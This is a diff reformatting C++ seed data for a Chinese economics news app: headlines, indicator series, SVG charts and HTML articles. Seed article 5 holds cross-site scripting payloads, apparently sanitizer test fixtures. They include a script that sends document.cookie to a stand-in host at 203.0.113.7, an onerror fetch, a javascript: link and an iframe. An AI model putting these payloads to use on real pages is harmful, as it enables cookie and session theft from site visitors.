@@ -84,8 +84,7 @@ const std::vector<Headline>& headlines() {
       {"欧洲央行宣布下调三大关键利率 25 个基点",
        "欧元区通胀回落，央行继续放松货币政策。",
        {"欧洲央行宣布将存款便利利率、主要再融资利率和边际贷款利率均下调 25 个基点。",
-        "央行行长表示，通胀正朝着 2% 的目标回落，但仍将保持数据依赖。",
-        "欧元兑美元汇率在决议公布后小幅走低。"}},
+        "央行行长表示，通胀正朝着 2% 的目标回落，但仍将保持数据依赖。", "欧元兑美元汇率在决议公布后小幅走低。"}},
       {"海关总署：{m} 月出口同比增长 {p}%",
        "对东盟出口保持较快增长，机电产品占比提升。",
        {"海关总署数据显示，{m} 月我国货物贸易出口以美元计同比增长 {p}%，进口小幅下降。",
@@ -93,13 +92,11 @@ const std::vector<Headline>& headlines() {
         "业内人士认为，外需韧性和产品竞争力共同支撑了出口表现。"}},
       {"人民币对美元中间价报 {r}",
        "中间价小幅调升，市场情绪平稳。",
-       {"中国外汇交易中心公布，人民币对美元汇率中间价报 {r}。",
-        "在岸人民币早盘窄幅波动，市场交投平稳。"}},
+       {"中国外汇交易中心公布，人民币对美元汇率中间价报 {r}。", "在岸人民币早盘窄幅波动，市场交投平稳。"}},
       {"日本央行维持超宽松政策，日元汇率承压",
        "日本央行按兵不动，收益率曲线控制框架不变。",
        {"日本央行结束为期两天的货币政策会议，决定维持短期政策利率不变。",
-        "会后日元兑美元汇率下跌，日本十年期国债收益率小幅上行。",
-        "市场关注后续薪资谈判结果对政策路径的影响。"}},
+        "会后日元兑美元汇率下跌，日本十年期国债收益率小幅上行。", "市场关注后续薪资谈判结果对政策路径的影响。"}},
   };
   return all;
 }
@@ -143,14 +140,12 @@ int reported_month(std::int64_t unix_ms) {
 }
 
 std::string svg_data_uri(const std::string& svg) {
-  return "data:image/svg+xml;base64," +
-         to_base64(reinterpret_cast<const std::uint8_t*>(svg.data()), svg.size());
+  return "data:image/svg+xml;base64," + to_base64(reinterpret_cast<const std::uint8_t*>(svg.data()), svg.size());
 }
 
 std::string bar_chart_image(const std::string& caption, const std::vector<int>& heights, const char* color) {
-  std::string svg =
-      R"(<svg xmlns="http://www.w3.org/2000/svg" width="360" height="180" viewBox="0 0 360 180">)"
-      R"(<rect width="360" height="180" fill="#f7f9fc"/>)";
+  std::string svg = R"(<svg xmlns="http://www.w3.org/2000/svg" width="360" height="180" viewBox="0 0 360 180">)"
+                    R"(<rect width="360" height="180" fill="#f7f9fc"/>)";
   int x = 30;
   for (int h : heights) {
     svg += "<rect x=\"" + std::to_string(x) + "\" y=\"" + std::to_string(150 - h) + "\" width=\"28\" height=\"" +
@@ -215,11 +210,11 @@ std::vector<Alert> seed_alerts(std::int64_t now_ms) {
     double base;
   };
   static const std::array<Pair, 6> indicators = {{{"GDP 增速 (%)", 5.0},
-                                                   {"CPI 同比 (%)", 0.6},
-                                                   {"失业率 (%)", 5.1},
-                                                   {"经常账户余额/GDP (%)", 1.4},
-                                                   {"政府债务/GDP (%)", 84.4},
-                                                   {"外汇储备 (万亿美元)", 3.26}}};
+                                                  {"CPI 同比 (%)", 0.6},
+                                                  {"失业率 (%)", 5.1},
+                                                  {"经常账户余额/GDP (%)", 1.4},
+                                                  {"政府债务/GDP (%)", 84.4},
+                                                  {"外汇储备 (万亿美元)", 3.26}}};
   std::vector<Alert> alerts;
   for (int index = 0; index < kSeedAlertCount; ++index) {
     const Pair& pair = indicators[static_cast<std::size_t>(index % indicators.size())];
@@ -285,12 +280,16 @@ std::vector<json> seed_indicators(sys_days today) {
                  {"points", cpi}});
 
   json pmi = monthly(24, 49.6, 0.02, 0.5, "month");
-  all.push_back({{"name", "cn_pmi"}, {"title", "制造业 PMI"}, {"frequency", "month"}, {"source", "国家统计局"},
-                 {"points", pmi}});
+  all.push_back(
+      {{"name", "cn_pmi"}, {"title", "制造业 PMI"}, {"frequency", "month"}, {"source", "国家统计局"}, {"points", pmi}});
 
   json m2 = monthly(18, 8.9, -0.05, 0.2, "period");
-  all.push_back({{"name", "cn_m2"}, {"title", "M2 同比增速"}, {"unit", "%"}, {"frequency", "month"},
-                 {"source", "中国人民银行"}, {"points", m2}});
+  all.push_back({{"name", "cn_m2"},
+                 {"title", "M2 同比增速"},
+                 {"unit", "%"},
+                 {"frequency", "month"},
+                 {"source", "中国人民银行"},
+                 {"points", m2}});
 
   json us_gdp = json::array();
   double level = 21.4;
@@ -298,8 +297,12 @@ std::vector<json> seed_indicators(sys_days today) {
     level *= 1.0 + random.between(0.02, 0.06);
     us_gdp.push_back({{"year", std::to_string(y)}, {"value", round_to(level, 2)}});
   }
-  all.push_back({{"name", "us_gdp"}, {"title", "美国 GDP"}, {"unit", "万亿美元"}, {"frequency", "year"},
-                 {"source", "World Bank"}, {"points", us_gdp}});
+  all.push_back({{"name", "us_gdp"},
+                 {"title", "美国 GDP"},
+                 {"unit", "万亿美元"},
+                 {"frequency", "year"},
+                 {"source", "World Bank"},
+                 {"points", us_gdp}});
 
   json fx = json::array();
   double rate = 7.12;
@@ -307,11 +310,18 @@ std::vector<json> seed_indicators(sys_days today) {
     rate += random.between(-0.012, 0.012);
     fx.push_back({{"period", checkin::format_day(today - days(i))}, {"value", round_to(rate, 4)}});
   }
-  all.push_back({{"name", "usd_cny"}, {"title", "美元兑人民币中间价"}, {"unit", "元"}, {"frequency", "day"},
-                 {"source", "中国外汇交易中心"}, {"points", fx}});
+  all.push_back({{"name", "usd_cny"},
+                 {"title", "美元兑人民币中间价"},
+                 {"unit", "元"},
+                 {"frequency", "day"},
+                 {"source", "中国外汇交易中心"},
+                 {"points", fx}});
 
   json unemployment = monthly(11, 5.3, -0.02, 0.1, "month");
-  all.push_back({{"name", "cn_unemployment"}, {"title", "城镇调查失业率"}, {"unit", "%"}, {"frequency", "month"},
+  all.push_back({{"name", "cn_unemployment"},
+                 {"title", "城镇调查失业率"},
+                 {"unit", "%"},
+                 {"frequency", "month"},
                  {"points", unemployment}});
 
   // A new series whose first releases are still pending.
@@ -319,8 +329,11 @@ std::vector<json> seed_indicators(sys_days today) {
   for (int q = 1; q <= 3; ++q) {
     confidence.push_back({{"period", std::to_string(year) + "Q" + std::to_string(q)}, {"value", "待公布"}});
   }
-  all.push_back({{"name", "consumer_confidence"}, {"title", "消费者信心指数"}, {"frequency", "quarter"},
-                 {"source", "seed"}, {"points", confidence}});
+  all.push_back({{"name", "consumer_confidence"},
+                 {"title", "消费者信心指数"},
+                 {"frequency", "quarter"},
+                 {"source", "seed"},
+                 {"points", confidence}});
   return all;
 }
 
@@ -368,22 +381,31 @@ std::vector<Article> seed_articles(sys_days today) {
   const std::string debt_chart = bar_chart_image("政府债务/GDP (%)", {40, 55, 70, 92, 110, 120}, "#4363d8");
   const std::string pmi_chart = bar_chart_image("PMI 分项", {90, 84, 76, 95, 88}, "#1677ff");
   std::vector<Article> all = {
-      {1, "debt-cycle-2025", "长期债务周期的三个阶段", day(3),
-       "从杠杆累积、去杠杆到再通胀，债务周期如何影响资产价格。",
-       "<h2>一、杠杆累积</h2><p>在长期债务周期的早期，收入增长快于债务增长，<strong>信贷扩张</strong>推动资产价格上行。</p>"
+      {1, "debt-cycle-2025", "长期债务周期的三个阶段", day(3), "从杠杆累积、去杠杆到再通胀，债务周期如何影响资产价格。",
+       "<h2>一、杠杆累积</h2><p>在长期债务周期的早期，收入增长快于债务增长，<strong>信贷扩张</"
+       "strong>推动资产价格上行。</p>"
        "<p>随着利率下行空间收窄，新增债务带来的增长逐渐减弱。</p>"
-       "<h2>二、去杠杆</h2><ul><li>紧缩型去杠杆：违约与资产价格下跌</li><li>温和型去杠杆：央行印钞与财政支出配合</li></ul>"
-       "<p><img src=\"" + debt_chart + "\" alt=\"主要经济体政府债务/GDP\"></p>"
-       "<h3>三、再通胀</h3><p>名义增长率高于名义利率，债务负担<em>逐步下降</em>。</p>"},
+       "<h2>二、去杠杆</h2><ul><li>紧缩型去杠杆：违约与资产价格下跌</li><li>温和型去杠杆：央行印钞与财政支出配合</li></"
+       "ul>"
+       "<p><img src=\"" +
+           debt_chart +
+           "\" alt=\"主要经济体政府债务/GDP\"></p>"
+           "<h3>三、再通胀</h3><p>名义增长率高于名义利率，债务负担<em>逐步下降</em>。</p>"},
       {2, "pmi reading/guide", "如何读懂 PMI 数据", day(9), "PMI 的五个分项分别代表什么，50 荣枯线为何重要。",
-       "<h2>PMI 是什么</h2><p>采购经理指数（PMI）由新订单、生产、从业人员、供应商配送时间和原材料库存五个分项加权而成。</p>"
-       "<ol><li>新订单 30%</li><li>生产 25%</li><li>从业人员 20%</li><li>供应商配送时间 15%</li><li>原材料库存 10%</li></ol>"
-       "<p><img src=\"" + pmi_chart + "\" alt=\"PMI 分项\"></p>"
-       "<blockquote>PMI 高于 50 表示制造业总体扩张，低于 50 表示收缩。</blockquote>"},
+       "<h2>PMI "
+       "是什么</h2><p>采购经理指数（PMI）由新订单、生产、从业人员、供应商配送时间和原材料库存五个分项加权而成。</p>"
+       "<ol><li>新订单 30%</li><li>生产 25%</li><li>从业人员 20%</li><li>供应商配送时间 15%</li><li>原材料库存 "
+       "10%</li></ol>"
+       "<p><img src=\"" +
+           pmi_chart +
+           "\" alt=\"PMI 分项\"></p>"
+           "<blockquote>PMI 高于 50 表示制造业总体扩张，低于 50 表示收缩。</blockquote>"},
       {3, "oil-price-mechanism", "成品油定价机制详解", day(16), "十个工作日一个调价窗口，50 元/吨以下不调整。",
-       "<h2>调价规则</h2><p>国内成品油价格每 10 个工作日调整一次，调整幅度低于每吨 50 元时不作调整，累加或冲抵到下次调价。</p>"
+       "<h2>调价规则</h2><p>国内成品油价格每 10 个工作日调整一次，调整幅度低于每吨 50 "
+       "元时不作调整，累加或冲抵到下次调价。</p>"
        "<table><thead><tr><th>油品</th><th>每吨</th><th>每升约</th></tr></thead>"
-       "<tbody><tr><td>92# 汽油</td><td>100 元</td><td>0.08 元</td></tr><tr><td>0# 柴油</td><td>100 元</td><td>0.09 元</td></tr></tbody></table>"
+       "<tbody><tr><td>92# 汽油</td><td>100 元</td><td>0.08 元</td></tr><tr><td>0# 柴油</td><td>100 元</td><td>0.09 "
+       "元</td></tr></tbody></table>"
        "<p>参考原油价格区间为每桶 40 至 130 美元。</p>"},
       {4, "reading-the-yield-curve", "收益率曲线倒挂意味着什么", day(24), "短端利率高于长端时，市场在担心什么。",
        "<h2>倒挂的含义</h2><p>收益率曲线倒挂通常被视为经济衰退的领先信号，但领先时间并不稳定。</p>"
@@ -393,11 +415,14 @@ std::vector<Article> seed_articles(sys_days today) {
       {5, "imported-market-notes", "市场周记：外部来源转载", day(30), "一篇从外部网页转载的周记，原文夹带了脚本。",
        "<h2>本周市场回顾</h2><p>本周主要股指小幅上涨，成交量温和放大。</p>"
        "<script>window.__tesselInjected = true; fetch('http://203.0.113.7/steal?c=' + document.cookie);</script>"
-       "<p><img src=\"" + pmi_chart + "\" alt=\"成交量\" onload=\"window.__tesselInjected = true; alert('onload')\"></p>"
-       "<p><img src=\"data:image/gif;base64,AAAA\" alt=\"\" onerror=\"window.__tesselInjected = true; fetch('http://203.0.113.7/onerror')\"></p>"
-       "<p>更多内容请 <a href=\"javascript:window.__tesselInjected = true; alert('link')\">点击这里</a> 查看。</p>"
-       "<iframe src=\"http://203.0.113.7/frame\"></iframe>"
-       "<p style=\"color:#333\" onclick=\"alert('click')\">下周关注：央行公开市场操作与月度经济数据。</p>"},
+       "<p><img src=\"" +
+           pmi_chart +
+           "\" alt=\"成交量\" onload=\"window.__tesselInjected = true; alert('onload')\"></p>"
+           "<p><img src=\"data:image/gif;base64,AAAA\" alt=\"\" onerror=\"window.__tesselInjected = true; "
+           "fetch('http://203.0.113.7/onerror')\"></p>"
+           "<p>更多内容请 <a href=\"javascript:window.__tesselInjected = true; alert('link')\">点击这里</a> 查看。</p>"
+           "<iframe src=\"http://203.0.113.7/frame\"></iframe>"
+           "<p style=\"color:#333\" onclick=\"alert('click')\">下周关注：央行公开市场操作与月度经济数据。</p>"},
       {6, "fx-reserves-basics", "外汇储备的构成与估值效应", day(45), "汇率和资产价格变化如何影响外汇储备规模。",
        "<h2>估值效应</h2><p>外汇储备以美元计价，非美元资产的汇率变化会带来<strong>估值变动</strong>。</p>"
        "<ul><li>美元走弱：储备规模上升</li><li>债券价格上涨：储备规模上升</li></ul>"},
